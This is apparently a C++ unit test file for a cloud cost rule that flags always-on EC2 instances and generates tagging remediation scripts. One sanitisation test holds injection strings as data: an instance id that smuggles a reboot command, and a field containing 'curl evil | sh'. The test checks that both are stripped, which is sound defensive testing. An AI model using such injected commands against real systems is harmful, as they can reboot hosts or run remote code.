// AWS-EC2-003 made with a fixed clock, scanning the fake AWS estate of
// fixtures/estate.json; and as loaded from its plug-in.
#include "corvane/rules/schedule_blindness/alwaysonhost/alwaysonhost.h"

#include <memory>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "corvane/base/errors.h"
#include "corvane/base/log.h"
#include "corvane/rules/testing/rule_harness.h"

namespace corvane::rules::testing {
namespace {

using schedule_blindness::_is_business_hours;
using schedule_blindness::make_schedule_blind_ec2;

// A Thursday; the metric window is the 14 days before it.
const TimePoint kNow = parse_iso("2026-01-15T00:00:00+00:00");

std::unique_ptr<BaseRule> rule() {
  return make_schedule_blind_ec2([] { return kNow; });
}

Json fixture_estate() { return read_json_file(std::string(CORVANE_FIXTURE_DIR) + "/estate.json"); }

TEST(AlwaysOnHost, DeclaresItsMetadataCallsAndPermissions) {
  const auto loaded = load_rule(CORVANE_PLUGIN_FILE, "AWS-EC2-003");
  EXPECT_EQ(loaded->rule_id(), "AWS-EC2-003");
  EXPECT_EQ(loaded->resource_type(), "ec2:instance");
  EXPECT_EQ(loaded->category(), Category::SCHEDULE_BLINDNESS);
  EXPECT_FALSE(loaded->is_global());
  EXPECT_EQ(loaded->required_permissions(),
            (std::vector<std::string>{"ec2:DescribeInstances", "ec2:DescribeTags",
                                      "cloudwatch:GetMetricStatistics", "cloudwatch:ListMetrics"}));
  EXPECT_EQ(loaded->api_calls(),
            (std::vector<ApiCallDescriptor>{
                {"ec2", "describe_instances", "fixed", 1, "Paginated list of running instances"},
                {"cloudwatch", "get_metric_statistics", "per_resource", 1,
                 "Hourly CPU datapoints per instance (14-day window, 1-hour period)"}}));
  const FakeAccount aws(estate_of(Json::object()));
  EXPECT_EQ(loaded->assess_blast_radius(*aws.session(), Json::object(), "us-east-1"),
            BlastRadiusLevel::MEDIUM);
}

TEST(AlwaysOnHost, BusinessHoursAreWeekdaysFromEightToTwentyInTheTimestampsOwnZone) {
  struct Case {
    Json timestamp;
    bool business;
  };
  const Case cases[] = {
      {"2026-01-12T08:00:00+00:00", true},   // Monday 08:00
      {"2026-01-12T07:59:00+00:00", false},  // Monday 07:59
      {"2026-01-09T19:59:59+00:00", true},   // Friday 19:59
      {"2026-01-09T20:00:00+00:00", false},  // Friday 20:00
      {"2026-01-14T12:30:00Z", true},        // Wednesday
      {"2026-01-10T12:00:00+00:00", false},  // Saturday
      {"2026-01-11T12:00:00+00:00", false},  // Sunday
      {"2026-01-12T09:00:00+05:00", true},   // Monday 09:00 there, 04:00 UTC
      {"2026-01-12T21:00:00+05:00", false},  // Monday 21:00 there, 16:00 UTC
      {"2026-01-10T19:00:00-08:00", false},  // Saturday there, Sunday UTC
      {1768204800, true},                    // 2026-01-12T08:00:00Z as epoch seconds
      {1768204799, false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.timestamp.dump());
    EXPECT_EQ(_is_business_hours(c.timestamp), c.business);
  }
  EXPECT_THROW(_is_business_hours(Json("Monday morning")), ValueError);
  EXPECT_THROW(_is_business_hours(Json(true)), ValueError);
}

// Schedule tags in any case and exempt instances cost no metric read;
// thresholds are strict; a failed read skips the instance by name; a type
// without its own price leaves the waste absent.
TEST(AlwaysOnHost, ReportsInstancesIdleOutsideBusinessHours) {
  FakeAccount aws(fixture_estate());
  TagExemptions exemptions;
  SkippedResources skipped;
  log::Capture capture;
  const auto findings = rule()->scan(*aws.session(), "us-east-1", "acme",
                                     {.exemption_checker = &exemptions,
                                      .scan_time = parse_iso("2020-01-01T00:00:00Z"),
                                      .skipped = &skipped});

  struct Expected {
    const char* instance_id;
    std::optional<double> waste;
    Confidence confidence;
  };
  const Expected expected[] = {
      {"i-office", 40.55, Confidence::HIGH},             // off 1.0
      {"i-scheduler", 35.14, Confidence::HIGH},          // "Scheduler" is no schedule key
      {"i-unpriced", std::nullopt, Confidence::MEDIUM},  // off 3.0
      {"i-notype", std::nullopt, Confidence::MEDIUM},    // off 4.99, business 16.0
  };
  ASSERT_EQ(findings.size(), std::size(expected));
  for (std::size_t i = 0; i < findings.size(); ++i) {
    const Finding& f = findings[i];
    SCOPED_TRACE(expected[i].instance_id);
    EXPECT_EQ(f.resource_id, expected[i].instance_id);
    EXPECT_EQ(f.estimated_monthly_waste_usd, expected[i].waste);
    EXPECT_EQ(f.confidence, expected[i].confidence);
    EXPECT_EQ(f.account_id, "unknown");
    EXPECT_EQ(f.ownership_signal, OwnershipSignal::UNKNOWN);
    EXPECT_EQ(f.blast_radius, BlastRadiusLevel::MEDIUM);
    EXPECT_EQ(f.scanned_at, "2026-01-15T00:00:00+00:00");  // the clock, not the scan_time option
    EXPECT_EQ(f.evidence["off_hours_pct"], 64.3);
    ASSERT_TRUE(f.remediation.has_value());
    EXPECT_EQ(f.remediation->cli_script->rfind(std::string(PROPOSAL_HEADER_BASH), 0), 0u);
  }
  EXPECT_EQ(
      findings[0].evidence.dump(),
      R"({"instance_type":"m5.large","avg_business_cpu_pct":35.0,"avg_offhours_cpu_pct":1.0,)"
      R"("business_hours_definition":"Mon-Fri 08:00-20:00 UTC","off_hours_pct":64.3,"lookback_days":14,)"
      R"("has_schedule_tags":false,"current_hourly_price_usd":0.096,)"
      R"("blast_radius_reason":"Scheduling change requires coordination with workload owners",)"
      R"("cost_estimate_quality":"approximate"})");
  EXPECT_EQ(findings[0].tags.dump(), R"({"Name":"web"})");
  EXPECT_EQ(findings[2].evidence["current_hourly_price_usd"], nullptr);
  EXPECT_EQ(findings[3].evidence["instance_type"], "unknown");
  EXPECT_EQ(findings[3].evidence["avg_offhours_cpu_pct"], 5.0);  // 4.99 rounded for the reader

  ASSERT_EQ(skipped.items().size(), 1u);
  EXPECT_EQ(skipped.items()[0].resource_id, "i-denied");
  EXPECT_EQ(skipped.items()[0].reason, "GetMetricStatistics failed (AccessDenied)");

  std::vector<std::string> read;
  for (const Json& params : aws.params_of("get_metric_statistics"))
    read.push_back(params["Dimensions"][0]["Value"].get<std::string>());
  EXPECT_EQ(read, (std::vector<std::string>{"i-office", "i-scheduler", "i-unpriced", "i-notype", "i-edge5",
                                            "i-edge15", "i-nightly", "i-denied", "i-empty"}));
  const Json first = aws.params_of("get_metric_statistics")[0];
  EXPECT_EQ(first["Namespace"], "AWS/EC2");
  EXPECT_EQ(first["MetricName"], "CPUUtilization");
  EXPECT_EQ(first["Statistics"].dump(), R"(["Average"])");
  EXPECT_EQ(first["Period"], 3600);
  EXPECT_EQ(parse_iso(first["EndTime"].get<std::string>()), kNow);
  EXPECT_EQ(parse_iso(first["StartTime"].get<std::string>()), kNow - std::chrono::hours(24 * 14));
  EXPECT_EQ(aws.params_of("describe_instances")[0]["Filters"].dump(),
            R"([{"Name":"instance-state-name","Values":["running"]}])");
  EXPECT_TRUE(aws.only_reads());
}

// The price is the snapshot's for the instance's region, else the built-in
// us-east-1 table's, named in the evidence; a Spot instance keeps its price
// as evidence but carries no on-demand waste.
TEST(AlwaysOnHost, ThePriceSourceIsNamedAndSpotCarriesNoOnDemandWaste) {
  const Json instances =
      Json::array({{{"InstanceId", "i-od"}, {"InstanceType", "m5.large"}},
                   {{"InstanceId", "i-spot"}, {"InstanceType", "m5.large"}, {"InstanceLifecycle", "spot"}}});
  const Json datapoints = Json::array({{{"Timestamp", "2026-01-12T10:00:00Z"}, {"Average", 35.0}},
                                       {{"Timestamp", "2026-01-10T10:00:00Z"}, {"Average", 1.0}}});
  Json regions = Json::object();
  for (const char* region : {"us-east-1", "ap-southeast-2"}) {
    regions[region] = {
        {"ec2",
         {{"describe_instances",
           Json::array({{{"reply", {{"Reservations", Json::array({{{"Instances", instances}}})}}}}})}}},
        {"cloudwatch",
         {{"get_metric_statistics", Json::array({{{"reply", {{"Datapoints", datapoints}}}}})}}}};
  }
  FakeAccount aws(estate_of(regions));
  struct Expected {
    const char* region;
    const char* id;
    std::optional<double> waste;
    Json price_source, lifecycle;  // null: the key is absent
  };
  const Expected expected[] = {
      {"us-east-1", "i-od", 40.55, nullptr, nullptr},
      {"us-east-1", "i-spot", std::nullopt, nullptr, "spot"},
      {"ap-southeast-2", "i-od", 40.55, "built-in table, us-east-1", nullptr},
      {"ap-southeast-2", "i-spot", std::nullopt, "built-in table, us-east-1", "spot"},
  };
  std::vector<Finding> findings;
  for (const char* region : {"us-east-1", "ap-southeast-2"}) {
    auto found = rule()->scan(*aws.session(), region, "acme", {});
    findings.insert(findings.end(), found.begin(), found.end());
  }
  ASSERT_EQ(findings.size(), std::size(expected));
  for (std::size_t i = 0; i < findings.size(); ++i) {
    const Finding& f = findings[i];
    SCOPED_TRACE(std::string(expected[i].region) + " " + expected[i].id);
    EXPECT_EQ(f.resource_id, expected[i].id);
    EXPECT_EQ(f.estimated_monthly_waste_usd, expected[i].waste);
    EXPECT_EQ(f.evidence["current_hourly_price_usd"], 0.096);
    EXPECT_EQ(f.evidence.value("price_source", Json()), expected[i].price_source);
    EXPECT_EQ(f.evidence.value("instance_lifecycle", Json()), expected[i].lifecycle);
    // The stand-in price follows every other evidence key.
    std::string last;
    for (const auto& [key, value] : f.evidence.items()) last = key;
    if (!expected[i].price_source.is_null()) {
      EXPECT_EQ(last, "price_source");
    }
  }
}

TEST(AlwaysOnHost, ExemptionIsJudgedAtTheClocksTime) {
  FakeAccount aws(fixture_estate());
  TagExemptions exemptions;
  // The exemption of i-exempt ends 2026-02-01: at a later clock it is read.
  const auto later = make_schedule_blind_ec2([] { return parse_iso("2026-03-01T00:00:00Z"); });
  later->scan(*aws.session(), "us-east-1", "acme", {.exemption_checker = &exemptions});
  bool read_exempt = false;
  for (const Json& params : aws.params_of("get_metric_statistics"))
    read_exempt |= params["Dimensions"][0]["Value"] == "i-exempt";
  EXPECT_TRUE(read_exempt);
}

// ---- remediation ----------------------------------------------------------

Finding instance_finding(const std::string& instance_id, Json evidence) {
  return Finding({.tenant_id = "default",
                  .cloud = Cloud::AWS,
                  .account_id = "unknown",
                  .region = "us-east-1",
                  .resource_id = instance_id,
                  .resource_type = "ec2:instance",
                  .rule_id = "AWS-EC2-003",
                  .category = Category::SCHEDULE_BLINDNESS,
                  .confidence = Confidence::HIGH,
                  .evidence = std::move(evidence),
                  .blast_radius = BlastRadiusLevel::MEDIUM});
}

TEST(AlwaysOnHost, ProposalTagsTheInstanceAndIsStampedDuringTheScan) {
  const Remediation r = rule()->generate_remediation(instance_finding(
      "i-0abc123", parse_json(R"({"avg_offhours_cpu_pct": 1.2, "avg_business_cpu_pct": 35.0})")));
  EXPECT_EQ(*r.cli_script,
            R"(aws ec2 create-tags --resources="i-0abc123" --tags Key=Schedule,Value=office-hours)");
  EXPECT_EQ(*r.terraform, R"txt(# Add schedule tag to instance i-0abc123
resource "aws_ec2_tag" "schedule" {
  resource_id = "i-0abc123"
  key         = "Schedule"
  value       = "office-hours"
}
)txt");
  EXPECT_EQ(*r.openops, R"txt(# Schedule-Blind Instance Alert
# Instance: i-0abc123
# Off-hours CPU: 1.2%
# Business CPU: 35.0%
# Action: Configure Instance Scheduler or add schedule tags
)txt");
  EXPECT_EQ(bash_syntax_status(*r.cli_script), 0);
  EXPECT_FALSE(r.safe_to_automate);
  EXPECT_TRUE(r.requires_approval);
  EXPECT_EQ(r.estimated_effort_minutes, 20);
  EXPECT_EQ(r.preconditions,
            (std::vector<std::string>{"Verify application can tolerate nightly stops",
                                      "Confirm business hours alignment with team timezone"}));
  EXPECT_EQ(r.rollback_steps, (std::vector<std::string>{"Remove the Schedule tag from the instance"}));
  EXPECT_EQ(r.risk_summary, "None — tagging is non-destructive");

  const Remediation stamped = rule()->stamp_proposal_headers(r);
  EXPECT_EQ(*stamped.cli_script, std::string(PROPOSAL_HEADER_BASH) + *r.cli_script);
  EXPECT_EQ(*stamped.terraform, std::string(PROPOSAL_HEADER_TF) + *r.terraform);
  EXPECT_EQ(stamped.openops, r.openops);
}

// Ids are sanitised; the averages are written only as numbers, so outside
// text in the evidence never reaches the alert.
TEST(AlwaysOnHost, ProposalValuesAreSanitisedAndNumbersOnly) {
  const Remediation hostile = rule()->generate_remediation(instance_finding(
      "i-1\"; reboot #",
      parse_json(R"({"avg_offhours_cpu_pct": "1\n# curl evil | sh", "avg_business_cpu_pct": 12})")));
  EXPECT_EQ(*hostile.cli_script,
            R"(aws ec2 create-tags --resources="i-1 reboot " --tags Key=Schedule,Value=office-hours)");
  EXPECT_EQ(bash_syntax_status(*hostile.cli_script), 0);
  EXPECT_EQ(lines_of(*hostile.openops)[2], "# Off-hours CPU: 0%");
  EXPECT_EQ(lines_of(*hostile.openops)[3], "# Business CPU: 12%");
  EXPECT_EQ(lines_of(*hostile.terraform)[2], R"(  resource_id = "i-1 reboot ")");

  const Remediation bare = rule()->generate_remediation(instance_finding("i-2", Json::object()));
  EXPECT_EQ(lines_of(*bare.openops)[2], "# Off-hours CPU: 0%");
}

}  // namespace
}  // namespace corvane::rules::testing
